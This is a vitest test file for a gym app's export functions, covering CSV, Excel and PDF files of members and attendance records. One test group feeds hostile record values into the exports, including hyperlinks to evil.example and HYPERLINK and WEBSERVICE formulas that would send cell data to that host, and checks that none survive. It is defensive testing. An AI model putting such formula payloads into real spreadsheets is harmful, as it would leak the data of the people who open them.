import ExcelJS from "exceljs";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import type { AttendanceRecord } from "../api/attendance";
import type { Member } from "../api/members";
import {
  downloadSampleExcel,
  exportAttendanceToExcel,
  exportToCSV,
  exportToExcel,
  exportToPDF,
} from "./exports";

interface Saved {
  fileName: string;
  file: Blob;
  /** The link was hidden and in the page while it was clicked. */
  hidden: boolean;
  attached: boolean;
}

let saved: Saved[] = [];
let revoked: string[] = [];
const files = new Map<string, Blob>();

beforeEach(() => {
  saved = [];
  revoked = [];
  files.clear();
  let next = 0;
  URL.createObjectURL = (file: Blob) => {
    next += 1;
    const url = `blob:test/${next}`;
    files.set(url, file);
    return url;
  };
  URL.revokeObjectURL = (url: string) => {
    revoked.push(url);
  };
  vi.spyOn(HTMLAnchorElement.prototype, "click").mockImplementation(function (
    this: HTMLAnchorElement,
  ) {
    saved.push({
      fileName: this.download,
      file: files.get(this.href) as Blob,
      hidden: this.hidden === true,
      attached: this.isConnected,
    });
  });
  vi.useFakeTimers({ toFake: ["Date"] });
  vi.setSystemTime(new Date("2025-03-07T12:00:00+05:30"));
});

afterEach(() => {
  vi.useRealTimers();
});

function member(fields: Partial<Member>): Member {
  return {
    id: 1,
    name: "Asha Rao",
    email: "asha@example.com",
    contact: "9876543210",
    dateOfBirth: "1995-05-15",
    gender: "female",
    address: "5 Hill Road",
    weight: 55,
    height: 160,
    medicalChallenges: "",
    plan: { duration: 1 },
    joiningDate: "2025-01-01",
    expiryDate: "2025-02-01",
    status: "active",
    ...fields,
  };
}

function only(): Saved {
  expect(saved).toHaveLength(1);
  return saved[0] as Saved;
}

async function readWorkbook(file: Blob): Promise<ExcelJS.Workbook> {
  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load(await file.arrayBuffer());
  return workbook;
}

function rowValues(sheet: ExcelJS.Worksheet, row: number): unknown[] {
  return (sheet.getRow(row).values as unknown[]).slice(1);
}

/** Column widths; a column without its own width has the sheet's default. */
function widths(sheet: ExcelJS.Worksheet): Array<number | undefined> {
  return sheet.columns.map((column) => column.width ?? sheet.properties.defaultColWidth);
}

function cellTypes(sheet: ExcelJS.Worksheet, row: number): ExcelJS.ValueType[] {
  const types: ExcelJS.ValueType[] = [];
  sheet.getRow(row).eachCell({ includeEmpty: true }, (cell) => types.push(cell.type));
  return types;
}

describe("downloads", () => {
  it("go through a hidden link to an object address, removed and released", async () => {
    await exportToCSV([member({})], "Iron Temple");
    const download = only();
    expect(download).toMatchObject({
      fileName: "Iron Temple_Members_2025-03-07.csv",
      hidden: true,
      attached: true,
    });
    expect(document.querySelector("a")).toBeNull();
    expect(revoked).toEqual(["blob:test/1"]);
  });

  it("write the CSV text as it is: no byte-order mark, its own content type", async () => {
    await exportToCSV([]);
    const { fileName, file } = only();
    expect(fileName).toBe("Gym_Members_2025-03-07.csv");
    expect(file.type).toBe("text/csv;charset=utf-8;");
    const bytes = new Uint8Array(await file.arrayBuffer());
    expect(bytes[0]).toBe("M".charCodeAt(0));
    expect(await file.text()).toBe(
      "Member ID,Name,Email,Contact,Date of Birth,Age,Gender,Address,Weight (kg),Height (cm),Medical Challenges,Plan Duration (months),Joining Date,Expiry Date,Status",
    );
  });
});

describe("member workbook", () => {
  it("holds one sheet of members with the headings, widths and cell types of each column", async () => {
    await exportToExcel(
      [
        member({ id: 101, name: "=1+2", weight: "72.5", plan: null }),
        member({ id: "M-2", gender: undefined, address: undefined, height: undefined }),
      ],
      "Iron Temple",
    );
    const { fileName, file } = only();
    expect(fileName).toBe("Iron Temple_Members_2025-03-07.xlsx");
    const workbook = await readWorkbook(file);
    expect(workbook.worksheets.map((sheet) => sheet.name)).toEqual(["Members"]);
    const sheet = workbook.getWorksheet("Members") as ExcelJS.Worksheet;
    expect(rowValues(sheet, 1)).toEqual([
      "Member ID",
      "Name",
      "Email",
      "Contact",
      "Date of Birth",
      "Age",
      "Gender",
      "Address",
      "Weight (kg)",
      "Height (cm)",
      "Medical Challenges",
      "Plan Duration (months)",
      "Joining Date",
      "Expiry Date",
      "Status",
    ]);
    expect(widths(sheet)).toEqual([15, 25, 30, 15, 12, 8, 10, 40, 12, 12, 30, 15, 12, 12, 10]);
    expect(rowValues(sheet, 2)).toEqual([
      101,
      "=1+2",
      "asha@example.com",
      "9876543210",
      "15/05/1995",
      29,
      "Female",
      "5 Hill Road",
      "72.5",
      160,
      "None",
      "-",
      "01/01/2025",
      "01/02/2025",
      "Active",
    ]);
    const { Number: N, String: S, Null: E } = ExcelJS.ValueType;
    // The age is a number; id, weight and height keep the record's type; dates are texts.
    expect(cellTypes(sheet, 2)).toEqual([N, S, S, S, S, N, S, S, S, N, S, S, S, S, S]);
    // A member without gender, address or height has those cells empty.
    expect(cellTypes(sheet, 3).slice(6, 10)).toEqual([E, E, N, E]);
    // A formula-like name is a text cell, never a formula.
    const name = sheet.getCell("B2");
    expect(name.type).toBe(S);
    expect(name.formula).toBeUndefined();
  });
});

/** A value of a type the record should not hold, as a hostile service answer could send it. */
function odd<T>(value: unknown): T {
  return value as T;
}

/** Every cell of the sheet that would run or link out when the file is opened. */
function liveCells(sheet: ExcelJS.Worksheet): string[] {
  const live: string[] = [];
  sheet.eachRow((row) =>
    row.eachCell((cell) => {
      const { Formula, Hyperlink } = ExcelJS.ValueType;
      if (cell.formula || cell.hyperlink || cell.type === Formula || cell.type === Hyperlink)
        live.push(cell.address);
    }),
  );
  return live;
}

describe("cells from hostile records", () => {
  it("are plain values: objects empty, numbers only when finite, no formula or outside link", async () => {
    await exportToExcel([
      member({
        name: odd({ text: "x", hyperlink: "https://evil.example" }),
        contact: odd({ richText: [{ text: "98765" }] }),
        address: odd({ formula: 'HYPERLINK("https://evil.example","Open")' }),
        weight: odd({ formula: 'WEBSERVICE("https://evil.example/?"&B2)' }),
        height: odd({ sharedFormula: "I2", result: 7 }),
        medicalChallenges: odd(["Asthma"]),
        id: odd(Number.NaN),
        email: odd(true),
        gender: odd({ toString: () => "male" }),
        status: odd(["active"]),
      }),
      member({ id: odd(Number.POSITIVE_INFINITY), weight: odd(-0.5) }),
    ]);
    const sheet = (await readWorkbook(only().file)).getWorksheet("Members") as ExcelJS.Worksheet;
    expect(liveCells(sheet)).toEqual([]);
    // id, name, email, contact, birth, age, gender, address, weight, height, medical, plan, dates
    expect(rowValues(sheet, 2)).toEqual([
      "NaN",
      "",
      "true",
      "",
      "15/05/1995",
      29,
      undefined,
      "",
      "",
      "",
      "None",
      1,
      "01/01/2025",
      "01/02/2025",
    ]);
    expect(rowValues(sheet, 3)[0]).toBe("Infinity");
    expect(rowValues(sheet, 3)[8]).toBe(-0.5);
  });

  it("are plain values in the attendance workbook too", async () => {
    await exportAttendanceToExcel([
      {
        trainerName: odd({ text: "Arjun", hyperlink: "https://evil.example" }),
        trainerId: odd({ formula: 'WEBSERVICE("https://evil.example")' }),
        checkIn: "2025-03-06T09:00:00+05:30",
        locationIn: odd({ formula: 'HYPERLINK("https://evil.example")' }),
        locationOut: odd({ sharedFormula: "E2" }),
      },
    ]);
    const sheet = (await readWorkbook(only().file)).getWorksheet("Attendance") as ExcelJS.Worksheet;
    expect(liveCells(sheet)).toEqual([]);
    expect(rowValues(sheet, 2)).toEqual([
      "",
      "",
      "06/03/2025, 09:00:00",
      "Active Now",
      "N/A",
      "N/A",
      "Ongoing",
    ]);
  });

  it("write no object's text into the report", async () => {
    await exportToPDF([
      member({
        name: odd({ formula: "HYPERLINK(1)" }),
        contact: odd(["98765"]),
        gender: odd({}),
        status: odd(["active"]),
      }),
    ]);
    const text = await only().file.text();
    expect(text).not.toContain("object");
    expect(text).toContain("(29 / )");
  });
});

describe("plan durations", () => {
  it.each([
    [{ duration: 1, duration_unit: "years" }, 12, "(1Y)"],
    [{ duration: 3, duration_unit: "months" }, 3, "(3M)"],
    [{ duration: 2 }, 2, "(2M)"],
    [{ duration: 2, duration_unit: "weeks" }, 2, "(2W)"],
    [{ duration: 10, duration_unit: "days" }, 10, "(10D)"],
  ])("of %j: the workbook's months %j, the report's %s", async (plan, months, label) => {
    await exportToExcel([member({ plan })]);
    await exportToPDF([member({ plan })]);
    const [workbook, report] = saved;
    const sheet = (await readWorkbook(workbook?.file as Blob)).getWorksheet(
      "Members",
    ) as ExcelJS.Worksheet;
    expect(sheet.getCell("L2").value).toBe(months);
    expect(await report?.file.text()).toContain(label);
  });
});

describe("import template", () => {
  it("holds the import headings, two sample rows and columns as wide as their heading + 5", async () => {
    await downloadSampleExcel();
    const { fileName, file } = only();
    expect(fileName).toBe("Member_Import_Template.xlsx");
    const workbook = await readWorkbook(file);
    expect(workbook.worksheets.map((sheet) => sheet.name)).toEqual(["MemberImportTemplate"]);
    const sheet = workbook.getWorksheet("MemberImportTemplate") as ExcelJS.Worksheet;
    const headings = rowValues(sheet, 1) as string[];
    expect(headings).toEqual([
      "Name",
      "Email",
      "Contact",
      "Address",
      "Date of Birth (YYYY-MM-DD)",
      "Gender (Male/Female)",
      "Weight (kg)",
      "Height (cm)",
      "Medical Challenges",
      "Plan Name",
      "Joining Date (YYYY-MM-DD)",
      "Expiry Date (YYYY-MM-DD)",
    ]);
    expect(widths(sheet)).toEqual(headings.map((heading) => heading.length + 5));
    expect(sheet.rowCount).toBe(3);
    const { Number: N, String: S } = ExcelJS.ValueType;
    for (const row of [2, 3]) {
      // Weight and height are numbers; phone numbers and dates stay texts.
      expect(cellTypes(sheet, row)).toEqual([S, S, S, S, S, S, N, N, S, S, S, S]);
    }
    expect(rowValues(sheet, 2).slice(4)).toEqual([
      "1995-05-15",
      "Male",
      75,
      180,
      "None",
      "Gold Plan",
      "2025-01-01",
      "2025-04-01",
    ]);
    expect(rowValues(sheet, 3).slice(4)).toEqual([
      "1998-10-20",
      "Female",
      60,
      165,
      "Asthma",
      "Monthly Basic",
      "2025-02-01",
      "2026-02-01",
    ]);
  });
});

describe("attendance workbook", () => {
  it("holds one sheet of punches with local times, stays and stand-ins for what is missing", async () => {
    const records: AttendanceRecord[] = [
      {
        trainerName: "Arjun Mehta",
        trainerId: 7,
        checkIn: "2025-03-06T09:00:00+05:30",
        checkOut: "2025-03-06T11:05:59+05:30",
        locationIn: "Main Branch",
        locationOut: "",
      },
      { trainerName: "Kavya Rao", trainerId: "T-8", checkIn: "2025-03-07T06:30:00+05:30" },
      {
        checkIn: "2025-03-07T08:00:00+05:30",
        checkOut: "2025-03-07T07:55:00+05:30",
        memberName: "Meena Member",
      },
    ];
    await exportAttendanceToExcel(records, "Iron Temple");
    const { fileName, file } = only();
    expect(fileName).toBe("Iron Temple_Attendance_2025-03-07.xlsx");
    const workbook = await readWorkbook(file);
    expect(workbook.worksheets.map((sheet) => sheet.name)).toEqual(["Attendance"]);
    const sheet = workbook.getWorksheet("Attendance") as ExcelJS.Worksheet;
    expect(rowValues(sheet, 1)).toEqual([
      "Trainer Name",
      "Trainer ID",
      "Check In",
      "Check Out",
      "Location In",
      "Location Out",
      "Duration",
    ]);
    expect(widths(sheet)).toEqual([25, 20, 25, 25, 40, 40, 15]);
    expect(rowValues(sheet, 2)).toEqual([
      "Arjun Mehta",
      7,
      "06/03/2025, 09:00:00",
      "06/03/2025, 11:05:59",
      "Main Branch",
      "N/A",
      "2h 5m",
    ]);
    expect(rowValues(sheet, 3)).toEqual([
      "Kavya Rao",
      "T-8",
      "07/03/2025, 06:30:00",
      "Active Now",
      "N/A",
      "N/A",
      "Ongoing",
    ]);
    // A member's check-out before its check-in: no trainer and no length, so empty cells.
    expect(rowValues(sheet, 4)).toEqual([
      undefined,
      undefined,
      "07/03/2025, 08:00:00",
      "07/03/2025, 07:55:00",
      "N/A",
      "N/A",
    ]);
  });
});

describe("member report", () => {
  async function reportText(members: Member[]): Promise<string> {
    await exportToPDF(members, "Iron Temple");
    const { fileName, file } = only();
    expect(fileName).toBe("Iron Temple_Members_2025-03-07.pdf");
    return file.text();
  }

  it("gives the title lines for an empty list", async () => {
    const text = await reportText([]);
    expect(text.startsWith("%PDF-")).toBe(true);
    expect(text).toContain("(Iron Temple - Members Report)");
    expect(text).toContain("(Generated on: 07 Mar 2025)");
    expect(text).toContain("(Total Members: 0)");
    expect(text).toContain("(Page 1 of 1)");
  });

  it("numbers every page of a list that runs onto a second page", async () => {
    const members = Array.from({ length: 40 }, (_, i) =>
      member({ id: i + 1, name: `Member ${i}` }),
    );
    const text = await reportText(members);
    expect(text).toContain("(Total Members: 40)");
    expect(text).toContain("(Page 1 of 2)");
    expect(text).toContain("(Page 2 of 2)");
    expect(text).not.toContain("of 3)");
    // The plan, age and gender columns as the report writes them.
    expect(text).toContain("(29 / F)");
    expect(text).toContain("(1M)");
    expect(text).toContain("(01 Jan 25)");
  });
});
